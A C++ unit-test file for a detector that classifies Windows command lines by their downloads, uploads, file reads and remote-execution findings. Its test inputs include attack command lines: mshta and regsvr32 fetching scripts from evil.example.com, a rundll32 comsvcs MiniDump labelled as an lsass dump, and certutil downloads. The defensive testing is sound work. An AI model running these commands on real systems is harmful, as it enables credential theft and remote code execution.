// Downloads, web requests, proxy execution and FTP, through whole command lines.
#include "quelt_local/winshell/handlers_downloads.h"

#include <gtest/gtest.h>

#include <string>

#include "quelt_local/winshell/handlers_registry.h"
#include "quelt_local/winshell/handlers_remote.h"
#include "system_fixture.h"

namespace quelt_local::winshell {
namespace {

using namespace testing;

using Marked = std::set<std::string, std::less<>>;

// EXPECT_NO_THROW records a failure and lets the loop go on, so one run names each pattern that
// does not compile, by its text. The braced list works only while the three functions return the
// same type.
TEST(WinshellHandlerPatterns, EveryPatternCompiles) {
    for (const auto& list : {download_patterns(), remote_patterns(), registry_patterns()}) {
        for (const resources::LazyRe* pattern : list) EXPECT_NO_THROW(pattern->get()) << pattern->pattern();
    }
}

// ---- curl and wget ----------------------------------------------------------------------------------

TEST(WinshellCurl, TheProgramIsReadByThePosixReaderAndLeavesItsMarks) {
    const std::string url = "https://x.example.com/a.exe";
    // The reading has three results, checked in turn: the actions, the URLs fetched, and the files
    // the line downloaded. The program's folder and .exe are dropped and backslashes turned before
    // the words are compared, so C:\tools\curl.exe is expected as plain curl.
    const Reading got = read_with_marks("C:\\tools\\curl.exe -o C:\\Temp\\a.exe " + url);
    EXPECT_EQ(got.out, posix({"curl", "-o", "C:/Temp/a.exe", url}));
    EXPECT_EQ(got.fetched, std::vector<std::string>{url});
    // The mark is the absolute path in lower case, while the action above keeps C:/Temp/a.exe as
    // typed. A relative name is first rooted on the current folder, as a.bin becomes
    // c:/work/repo/a.bin below.
    EXPECT_EQ(got.downloaded, Marked{"c:/temp/a.exe"});

    // Every output option counts; standard output, an empty name and an unknown path do not.
    EXPECT_EQ(read_with_marks("curl -o a.bin --output-document=b.bin -O C:\\c.bin " + url).downloaded,
              (Marked{"c:/work/repo/a.bin", "c:/work/repo/b.bin", "c:/c.bin"}));
    // The three commands share one reading, so a mark left by any of them breaks the expectation.
    EXPECT_EQ(read_with_marks("curl -o - " + url + "; curl --output= " + url + "; curl -o $out " + url).downloaded,
              Marked{});
    // An output option as the last word has no value to take, and must leave no mark.
    EXPECT_EQ(read_with_marks("curl " + url + " -o").downloaded, Marked{});
}

// The parameters decide the reading, not the program name: -Uri or -OutFile turns the line into a
// web request plus a written file. The value may follow a colon in the same word, as in
// -OutFile:a.txt, and the actions carry the name that was typed, curl or wget.
TEST(WinshellCurl, WithAWebRequestParameterItIsPowerShellsAlias) {
    check_lines({
        {"curl -Uri https://x.example.com/a -OutFile a.txt",
         {web("https://x.example.com/a", "curl"), file_action("C:/work/repo/a.txt", "write", "curl")}},
        {"wget -OutFile:a.txt https://x.example.com/a",
         {web("https://x.example.com/a", "wget"), file_action("C:/work/repo/a.txt", "write", "wget")}},
        // -o is the program's own option.
        {"curl -o a.txt https://x.example.com/a", posix({"curl", "-o", "a.txt", "https://x.example.com/a"})},
    });
}

// ---- Web requests -----------------------------------------------------------------------------------

TEST(WinshellWebRequest, SendingDataLongQueriesAndFiles) {
    // The base ends in the question mark, so the repeated letters are the whole query. 64
    // characters is the longest that still counts as an ordinary request; 65 is the first that
    // counts as sending data.
    const std::string base = "https://a.example.com/s?";
    const std::string query_64 = base + repeated("q", 64);
    const std::string query_65 = base + repeated("q", 65);
    // Built by hand because a long query has its own flag. The third row shows the precedence: the
    // same 65-character URL with -Method Post is expected as a plain upload, made by web() with
    // its last argument true.
    Action long_query = web(query_65, "iwr");
    long_query.verb = "egress";
    long_query.detail.set("upload", true);
    long_query.detail.set("long_query", true);
    // A -Body alone makes the request an upload, without any -Method. Without a URL even -OutFile
    // yields nothing, so no write is expected for x.bin.
    check_lines({
        {"iwr " + query_64, {web(query_64, "iwr")}},
        {"iwr " + query_65, {long_query}},
        // Sending data: whatever the query.
        {"iwr " + query_65 + " -Method Post", {web(query_65, "iwr", true)}},
        {"iwr https://a.example.com -Body x", {web("https://a.example.com", "iwr", true)}},
        {"Invoke-RestMethod https://api.example.com/v1 -Method PUT -InFile C:\\data.json",
         {web("https://api.example.com/v1", "invoke-restmethod", true),
          file_action("C:/data.json", "read", "invoke-restmethod")}},
        // Paths named in the body are read; a body without one reads nothing.
        {"iwr https://a.example.com -Body 'see .\\secret.txt now'",
         {web("https://a.example.com", "iwr", true), file_action("C:/work/repo/secret.txt", "read", "iwr")}},
        {"iwr https://a.example.com -Method Post -Body 'just words'", {web("https://a.example.com", "iwr", true)}},
        // No URL, no action; the last -Uri counts.
        {"Invoke-WebRequest -OutFile x.bin", {}},
        {"iwr -Uri https://one.example.com -Uri https://two.example.com", {web("https://two.example.com", "iwr")}},
    });
}

TEST(WinshellWebRequest, ADownloadThatTheLineRuns) {
    const std::string url = "https://dl.example.net/x.ps1";
    // The first stage writes C:/t/x.ps1 and the second names the same file, which ties the two
    // together. Three groups are expected in order: the fetch and the write, the file run as a
    // program, and the finding, which carries the URL and not the local path.
    EXPECT_EQ(read("iwr " + url + " -OutFile C:\\t\\x.ps1; C:\\t\\x.ps1"),
              joined({{web(url, "iwr"), file_action("C:/t/x.ps1", "write", "iwr")},
                      posix({"C:/t/x.ps1"}),
                      script_run(url, "runs a file it just downloaded")}));
    // The URL is kept for Invoke-Expression later in the line.
    resources::ParseBudget budget;
    Parse parse(CONTEXT, 0, budget);
    // The flag stands for an Invoke-Expression elsewhere in the line and has to be set before
    // run(), which is why the parse is built by hand. With it, a bare irm gives the request and
    // the finding; the iwr rows of the test before, without it, expect the request alone.
    parse.has_iex = true;
    parse.run("irm " + url);
    EXPECT_EQ(parse.out, joined({{web(url, "irm")}, script_run(url, "downloads code and runs it")}));
}

// ---- Start-BitsTransfer -------------------------------------------------------------------------------

TEST(WinshellBitsTransfer, DownloadsAndUploads) {
    const std::string url = "https://dl.example.net/f.zip";
    // Without parameter names the first word is the source and the second the destination. The URL
    // becomes a request, and the local side a written file that is also marked as downloaded.
    const Reading download = read_with_marks("Start-BitsTransfer " + url + " C:\\f");
    EXPECT_EQ(download.out,
              (Actions{web(url, "start-bitstransfer"), file_action("C:/f", "write", "start-bitstransfer")}));
    EXPECT_EQ(download.downloaded, Marked{"c:/f"});

    // Uploading swaps the roles: C:\f is now the source and is read, and the URL is the
    // destination. The actions keep source before destination, so the file comes first here.
    const Reading upload =
        read_with_marks("Start-BitsTransfer -TransferType Upload C:\\f https://up.example.net/in");
    EXPECT_EQ(upload.out, (Actions{file_action("C:/f", "read", "start-bitstransfer"),
                                   web("https://up.example.net/in", "start-bitstransfer", true)}));
    // The local file was there before the transfer, so it gets no download mark. The URL is still
    // kept in the fetched list, which therefore holds upload addresses too.
    EXPECT_EQ(upload.downloaded, Marked{});
    EXPECT_EQ(upload.fetched, std::vector<std::string>{"https://up.example.net/in"});
    // A destination without a source is still reported as written, unlike a web request without a
    // URL, which yields nothing.
    EXPECT_EQ(read("Start-BitsTransfer -Destination C:\\f"),
              Actions{file_action("C:/f", "write", "start-bitstransfer")});
}

// ---- certutil and bitsadmin ------------------------------------------------------------------------------

TEST(WinshellCertutil, VerbGroups) {
    const std::string url = "https://x.example.com/p.exe";
    // The two actions differ in their native text: the request names the verb, the written file
    // only the program. Two rows share this list, as a dash or a slash and upper or lower case
    // make no difference to the verb.
    const Actions fetch{web(url, "certutil -urlcache"), file_action("C:/work/repo/p.exe", "write", "certutil")};
    // Each verb group treats its operands in its own way. For -exportPFX every operand is a
    // written file, so the store name my and the id 01ab become paths too. For -decode the first
    // is read and the second written. For -hashfile the algorithm name is no file. A store verb
    // without a store name falls back to CERTSTORE:/store, and -delstore is reported under the
    // -addstore text.
    check_lines({
        {"certutil -urlcache -split -f " + url + " p.exe", fetch},
        {"certutil.exe /URLCACHE /f " + url + " p.exe", fetch},
        {"certutil -addstore -f Root C:\\ca.cer",
         {object("CERTSTORE:/Root", "write", "certutil -addstore"), file_action("C:/ca.cer", "read", "certutil")}},
        {"certutil -delstore", {object("CERTSTORE:/store", "write", "certutil -addstore")}},
        {"certutil -exportPFX my 01ab out.pfx",
         {keychain("certstore-private-key", "certutil -exportPFX"),
          file_action("C:/work/repo/my", "write", "certutil"), file_action("C:/work/repo/01ab", "write", "certutil"),
          file_action("C:/work/repo/out.pfx", "write", "certutil")}},
        {"certutil -decode in.b64 out.exe",
         {file_action("C:/work/repo/in.b64", "read", "certutil"),
          file_action("C:/work/repo/out.exe", "write", "certutil")}},
        {"certutil -hashfile a.exe SHA256", {file_action("C:/work/repo/a.exe", "read", "certutil")}},
        // A verb with a colon is no verb of the groups.
        {"certutil -urlcache:x " + url, {}},
    });
    EXPECT_EQ(read_with_marks("certutil -urlcache -f " + url + " p.exe").downloaded, Marked{"c:/work/repo/p.exe"});
    // Decoding writes out.exe just as the fetch writes p.exe, but nothing came from the network,
    // so there is no mark.
    EXPECT_EQ(read_with_marks("certutil -decode in.b64 out.exe").downloaded, Marked{});
}

TEST(WinshellBitsadmin, TransfersAndTheNotificationCommand) {
    const std::string url = "https://dl.example.net/f.exe";
    // A transfer counts only with a URL; the job name and the priority word are no files. For the
    // notification command the words after the job are joined into a text that is read as a nested
    // command line. A NULL parameter is left out, and NULL for the program as well leaves nothing
    // to read.
    check_lines({
        {"bitsadmin /transfer job /download /priority normal " + url + " C:\\t\\f.exe",
         {web(url, "bitsadmin"), file_action("C:/t/f.exe", "write", "bitsadmin")}},
        {"bitsadmin /transfer job /download C:\\t\\f.exe", {}},
        {"bitsadmin /SetNotifyCmdLine job C:\\t\\run.exe NULL", nested("C:\\t\\run.exe")},
        // A program path with a blank stays one word.
        {"bitsadmin /setnotifycmdline job \"C:\\Program Files\\app.exe\" -x",
         nested("'C:\\Program Files\\app.exe' -x")},
        {"bitsadmin /SetNotifyCmdLine job NULL NULL", {}},
    });
}

// ---- mshta, regsvr32, rundll32 ----------------------------------------------------------------------------

TEST(WinshellProxyExecution, FetchesLoadsSecretsAndTheCodeThatRuns) {
    const std::string scriptlet = "https://evil.example.com/x.sct";
    // The closing finding when no URL is on the line. With a URL, the finding that a remote script
    // is fetched and run takes its place.
    const Actions through_rundll32{unresolved("runs code through rundll32", true)};
    // The rows list the request or the secret first, then the files, then the closing finding. In
    // the MiniDump row both path words are listed as read, while 624 and full give nothing. The
    // secret belongs to rundll32 with that entry point: the last row loads the same library
    // through regsvr32 and reports only the file and the finding.
    check_lines({
        {"mshta https://evil.example.com/a.hta",
         joined({{web("https://evil.example.com/a.hta", "mshta")},
                 script_run("https://evil.example.com/a.hta", "mshta fetches and runs a remote script")})},
        {"regsvr32 /s /n /u /i:" + scriptlet + " scrobj.dll",
         joined({{web(scriptlet, "regsvr32"), file_action("C:/work/repo/scrobj.dll", "read", "regsvr32")},
                 script_run(scriptlet, "regsvr32 fetches and runs a remote script")})},
        {"regsvr32 /I:" + scriptlet + " scrobj.dll",
         joined({{web(scriptlet, "regsvr32"), file_action("C:/work/repo/scrobj.dll", "read", "regsvr32")},
                 script_run(scriptlet, "regsvr32 fetches and runs a remote script")})},
        {"rundll32 C:\\Windows\\System32\\comsvcs.dll, MiniDump 624 C:\\temp\\out.dmp full",
         joined({{keychain("lsass-dump", "rundll32 comsvcs.dll MiniDump"),
                  file_action("C:/Windows/System32/comsvcs.dll", "read", "rundll32"),
                  file_action("C:/temp/out.dmp", "read", "rundll32")},
                 through_rundll32})},
        // "library,entry" as one word names no file the pattern sees; unquoted, the comma
        // parts the words and the library is read.
        {"C:\\Windows\\System32\\RUNDLL32.EXE 'keymgr.dll,KRShowKeyMgr'",
         joined({{keychain("credential-manager", "rundll32 keymgr.dll")}, through_rundll32})},
        {"rundll32 keymgr.dll,KRShowKeyMgr",
         joined({{keychain("credential-manager", "rundll32 keymgr.dll"),
                  file_action("C:/work/repo/keymgr.dll", "read", "rundll32")},
                 through_rundll32})},
        {"rundll32 'url.dll,OpenURL' https://x.example.com/a.hta",
         joined({{web("https://x.example.com/a.hta", "rundll32")},
                 script_run("https://x.example.com/a.hta", "rundll32 fetches and runs a remote script")})},
        // Loaded files: a path, or a lower-case script or library extension.
        {"mshta C:\\Users\\me\\PAYLOAD.HTA",
         {file_action("C:/Users/me/PAYLOAD.HTA", "read", "mshta"), unresolved("runs code through mshta", true)}},
        {"mshta PAYLOAD.HTA", {unresolved("runs code through mshta", true)}},
        {"mshta payload.hta",
         {file_action("C:/work/repo/payload.hta", "read", "mshta"), unresolved("runs code through mshta", true)}},
        {"regsvr32 comsvcs.dll",
         {file_action("C:/work/repo/comsvcs.dll", "read", "regsvr32"), unresolved("runs code through regsvr32", true)}},
    });
    // An entry point written before the URL in the same word is not part of the address.
    const Actions entry = read("rundll32 'url.dll,OpenURL https://x.example.com/a.hta'");
    // A fatal check, because the lines below index into the list and would read past its end if it
    // were shorter.
    ASSERT_EQ(entry.size(), 3u);
    EXPECT_EQ(entry[0], web("https://x.example.com/a.hta", "rundll32"));
    EXPECT_EQ(entry[1].native, "rundll32 fetches and runs a remote script");
}

// ---- ftp and tftp -----------------------------------------------------------------------------------

TEST(WinshellFtp, ScriptsAndServers) {
    // Expected whenever no server is named, even if the script file itself is known, as with
    // -S:cmds.txt. A named server takes its place.
    const Action unseen = unresolved("ftp is given a script or an interactive session", true);
    // The host is what remains of user@SRV01 without the user and in lower case. Switches with a
    // value, such as -w:4096, and the words after the tftp server are not taken as hosts. An empty
    // -s: names no file, so only the finding is left.
    check_lines({
        {"ftp -s:C:\\temp\\cmds.txt srv01",
         {file_action("C:/temp/cmds.txt", "read", "ftp"), to_host("srv01", "ftp")}},
        {"ftp -S:cmds.txt", {file_action("C:/work/repo/cmds.txt", "read", "ftp"), unseen}},
        {"ftp -s:", {unseen}},
        {"ftp", {unseen}},
        {"tftp -i srv01 GET boot.img", {to_host("srv01", "tftp")}},
        {"ftp -A -w:4096 user@SRV01", {to_host("srv01", "ftp")}},
        // This computer is no outbound contact.
        {"ftp localhost", {}},
    });
}

}  // namespace
}  // namespace quelt_local::winshell
